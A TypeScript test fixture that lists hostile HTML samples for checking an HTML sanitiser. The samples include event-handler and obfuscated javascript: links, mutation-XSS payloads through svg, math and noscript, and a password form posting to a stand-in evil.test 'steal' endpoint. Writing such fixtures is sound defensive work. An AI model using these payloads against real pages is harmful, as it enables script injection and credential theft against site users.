// Markup an attacker could slip into an operator body, for the sanitiser's tests in a DOM and in
// the browser. Every script in it calls alert(), every outside load goes to evil.test or
// tracker.test, and every style tries to hide or repaint the page.

export interface HostileSample {
  /**
   * Tells one sample from another when a check fails, so each name in the list is different. It
   * states the mechanism being tried, such as a handler, a link scheme or an outside load, which
   * the markup alone does not always make plain.
   */
  name: string;
  /**
   * Kept exactly as a parser would receive it. Missing end tags, wrong nesting, odd letter case
   * and character references are the point of many samples, so tidying or formatting the string
   * changes what it tests. For example, "JaVaScRiPt&#58;alert(1)" holds no colon as text, but the
   * parser decodes &#58; to one and schemes ignore case, so the link becomes a javascript: one. In
   * the sample with blanks, URL parsing strips the leading space and tab and drops the line feed
   * inside the word, with the same result.
   */
  html: string;
}

/**
 * Samples that look alike take different paths through a parser. The /logo.png images are on the
 * page's own origin, so there the handler or the srcset is what matters, not the src. The mutation
 * samples depend on markup that gives another tree when it is written out and parsed again. The
 * noscript one depends on scripting: with it off, the img is text inside a title; with it on, the
 * first closing tag ends the noscript and the img becomes an element. Template contents sit in a
 * fragment of their own that a plain query does not enter, and nesting repeats this.
 */
export const HOSTILE_HTML: readonly HostileSample[] = [
  { name: 'script element', html: '<p>a</p><script>alert(1)</script>' },
  { name: 'event handler', html: '<img src="/logo.png" onerror="alert(1)" onload="alert(2)">' },
  {
    name: 'handler on a link',
    html: '<a href="https://orvo.ca/" onclick="alert(1)" onmouseover="alert(2)">o</a>',
  },
  { name: 'details toggle', html: '<details open ontoggle="alert(1)"><summary>s</summary>x</details>' },
  { name: 'javascript link', html: '<a href="javascript:alert(1)">j</a>' },
  { name: 'javascript link, escaped', html: '<a href="JaVaScRiPt&#58;alert(1)">j</a>' },
  { name: 'javascript link, with blanks', html: '<a href=" &#9;java&#10;script:alert(1)">j</a>' },
  { name: 'data link', html: '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">d</a>' },
  { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">v</a>' },
  {
    name: 'style element restyling the page',
    html: '<p>t</p><style>body{background:rgb(255,0,0)!important}*{display:none!important}</style>',
  },
  {
    name: 'style element over several lines, upper case',
    html: '<p>t</p><STYLE type="text/css">\n.sentinel{\ncolor:rgb(255,0,0)!important}\n</STYLE>',
  },
  {
    name: 'style attributes',
    html: `<div style="position:fixed;inset:0;background:red;z-index:9999">x</div><p style='color:red'>y</p>`,
  },
  { name: 'style sheet link', html: '<link rel="stylesheet" href="https://evil.test/x.css"><p>l</p>' },
  { name: 'style import', html: '<div><style>@import url(https://evil.test/x.css);</style>i</div>' },
  { name: 'class and id of the app', html: '<p class="sentinel" id="root">c</p>' },
  {
    name: 'password form posting elsewhere',
    html:
      '<form action="https://evil.test/steal" method="post"><label>Mot de passe <input type="password" ' +
      'name="p"></label><button formaction="https://evil.test/b">OK</button><textarea>t</textarea></form>',
  },
  { name: 'iframe', html: '<iframe src="https://evil.test/" srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'frameset', html: '<frameset><frame src="https://evil.test/"></frameset>' },
  {
    name: 'object and embed',
    html: '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x">',
  },
  {
    name: 'meta refresh and base',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">',
  },
  {
    name: 'tracking image',
    html: '<p>n</p><img src="https://tracker.test/pixel.gif?rider=1" width="1" height="1">',
  },
  { name: 'protocol-relative image', html: '<img src="//tracker.test/pixel.gif">' },
  {
    name: 'srcset to another origin',
    html: '<img src="/logo.png" srcset="https://tracker.test/a.png 1x, https://tracker.test/b.png 2x">',
  },
  {
    name: 'picture source',
    html: '<picture><source srcset="https://tracker.test/a.png"><img src="/logo.png"></picture>',
  },
  { name: 'data image', html: '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">' },
  { name: 'internal mark on an outside link', html: '<a data-internal href="https://evil.test/">i</a>' },
  { name: 'link that opens a named window', html: '<a href="https://orvo.ca/" target="_top">t</a>' },
  {
    name: 'svg',
    html: '<svg onload="alert(1)"><script>alert(2)</script><a xlink:href="javascript:alert(3)"><text>s</text></a></svg>',
  },
  {
    name: 'svg foreign object',
    html: '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  },
  { name: 'svg style', html: '<svg><style><img src=x onerror=alert(1)></style></svg>' },
  {
    name: 'mutation through svg and style',
    html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  },
  {
    name: 'mutation through math and mglyph',
    html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
  },
  {
    name: 'mutation through nested forms',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  },
  {
    name: 'mutation through math annotation',
    html: '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(1)></style></annotation-xml></math>',
  },
  {
    name: 'mutation through a table in svg',
    html: '<table><tr><td><svg><desc><table><tr><td><style></td></tr></table><img src=x onerror=alert(1)>',
  },
  { name: 'noscript', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>' },
  { name: 'template', html: '<template><script>alert(1)</script><img src=x onerror=alert(2)></template>' },
  {
    name: 'nested templates',
    html: '<template><template><div><img src=x onerror=alert(1)></div></template></template>t',
  },
  { name: 'select and option', html: '<select><option><img src=x onerror=alert(1)></option></select>' },
  { name: 'xmp', html: '<xmp><img src=x onerror=alert(1)></xmp>' },
  { name: 'comment', html: '<!-- <img src=x onerror=alert(1)> --><p>c</p>' },
  { name: 'cdata', html: '<p>c</p><![CDATA[<img src=x onerror=alert(1)>]]>' },
];
